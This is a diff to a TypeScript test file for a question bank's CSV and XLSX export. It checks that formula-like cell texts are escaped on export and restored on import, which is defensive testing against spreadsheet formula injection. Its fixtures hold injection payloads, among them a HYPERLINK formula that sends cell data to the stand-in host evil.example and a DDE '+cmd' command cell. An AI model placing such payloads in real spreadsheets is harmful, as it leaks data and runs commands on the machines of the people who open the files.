@@ -4,7 +4,9 @@ import { randomUUID } from 'node:crypto'
 import { spawnSync } from 'node:child_process'
 import { afterEach, beforeEach, describe, expect, it } from 'vitest'
 import { buildTestApp, signedInAgent, type TestApp } from './helpers.ts'
-import { readBank } from '../src/bank/files.ts'
+import { parse as parseCsv } from 'csv-parse/sync'
+import ExcelJS from 'exceljs'
+import { guardCell, readBank, unguardCell } from '../src/bank/files.ts'
 import { importBank } from '../src/bank/import.ts'
 import { exportBank } from '../src/bank/export.ts'
 
@@ -223,6 +225,73 @@ describe('exporting the bank', () => {
     } finally {
       await fresh.close()
     }
+  })
+
+  /** Texts a spreadsheet would run as formulas, in every kind of cell a bank carries. */
+  const FORMULAS = {
+    paper: '=1+2',
+    stem: '=HYPERLINK("https://evil.example/?"&A1,"点此查看")',
+    A: "+cmd|' /C calc'!A0",
+    B: '-2+3',
+    C: '@SUM(A1:A9)',
+    D: "'引号开头",
+    explanation: '=A1',
+  }
+
+  /** The cells of an exported file as a spreadsheet reads them, header first, with no guard taken off. */
+  async function rawCells(file: string): Promise<string[][]> {
+    if (file.endsWith('.csv')) return parseCsv(fs.readFileSync(file), { bom: true })
+    const book = new ExcelJS.Workbook()
+    await book.xlsx.readFile(file)
+    const out: string[][] = []
+    book.worksheets[0]!.eachRow((r) => out.push((r.values as string[]).slice(1)))
+    return out
+  }
+
+  it.each(['csv', 'xlsx'])('writes formula-like texts to %s as text, and reads them back as they were', async (ext) => {
+    const source = path.join(t.dataDir, 'formulas.json')
+    fs.writeFileSync(source, JSON.stringify([{ category: CAT, subject: '科目甲', source: '真题', year: '2025', kind: '单选', answer: 'A', score: '1', ...FORMULAS }]))
+    expect((await load(t, source)).refused).toBe(false)
+    const out = path.join(t.dataDir, `bank.${ext}`)
+    await exportBank(t.store, out)
+
+    const [header, cells] = await rawCells(out)
+    const cell = (name: string) => cells![header!.indexOf(name)]
+    expect(Object.keys(FORMULAS).map(cell)).toEqual([
+      "'=1+2",
+      `'=HYPERLINK("https://evil.example/?"&A1,"点此查看")`,
+      "'+cmd|' /C calc'!A0",
+      "'-2+3",
+      "'@SUM(A1:A9)",
+      "''引号开头",
+      "'=A1",
+    ])
+
+    const fresh = await buildTestApp({ seed: false })
+    try {
+      expect((await load(fresh, out)).questions.added).toBe(1)
+      const [a, b] = [path.join(t.dataDir, 'a.json'), path.join(fresh.dataDir, 'b.json')]
+      await exportBank(t.store, a)
+      await exportBank(fresh.store, b)
+      expect(JSON.parse(fs.readFileSync(b, 'utf8'))).toEqual(JSON.parse(fs.readFileSync(a, 'utf8')))
+      expect(JSON.parse(fs.readFileSync(b, 'utf8'))[0]).toMatchObject(FORMULAS)
+    } finally {
+      await fresh.close()
+    }
+  })
+
+  it.each(['=x', '+1', '-1', '@x', '\tx', '\rx', "'", "'=x", "''x", 'x=1', ''])('guards %j so that taking the guard off gives it back', (text) => {
+    const guarded = guardCell(text)
+    expect(/^[=+\-@\t\r]/.test(guarded)).toBe(false)
+    expect(unguardCell(guarded)).toBe(text)
+  })
+
+  it.each([
+    ["'x", "'x"],
+    ["'=1", '=1'],
+    ['x', 'x'],
+  ])('reads a hand-written cell %j as %j', (cell, read) => {
+    expect(unguardCell(cell)).toBe(read)
   })
 
   it('writes only the papers under --category, and refuses a category that does not exist', async () => {
